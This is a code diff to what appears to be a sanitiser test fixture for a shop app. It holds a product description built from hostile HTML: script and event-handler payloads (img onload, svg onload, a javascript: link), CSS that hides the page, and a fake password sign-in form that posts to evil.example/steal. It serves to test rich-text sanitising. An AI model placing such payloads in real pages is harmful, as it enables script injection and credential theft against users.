@@ -1,13 +1,14 @@
 // A product whose description is what a hostile shop could write: each piece tries to run
 // code, fake a sign-in, restyle or cover the page, or take the app elsewhere. The demo
 // shows what the rich text leaves of it.
+import { config } from '@/config'
 
 export const HOSTILE_PROD_ID = 990
 
 export const HOSTILE_DESCRIPTION = [
   '<p id="kept">规格说明</p>',
   '<script>window.__pwned = "script"</script>',
-  '<img src="x" onerror="window.__pwned = \'img\'; alert(1)">',
+  `<img src="${config.picDomain}catalog/cup.svg" onload="window.__pwned = 'img'; alert(1)">`,
   '<svg onload="window.__pwned = \'svg\'"><a xlink:href="javascript:window.__pwned=\'svg-link\'"><text y="20">点</text></a></svg>',
   '<style>body { display: none !important } .prod__name { visibility: hidden }</style>',
   '<form action="https://evil.example/steal" method="post"><input type="password" name="p" placeholder="请输入密码"><button>登录</button></form>',
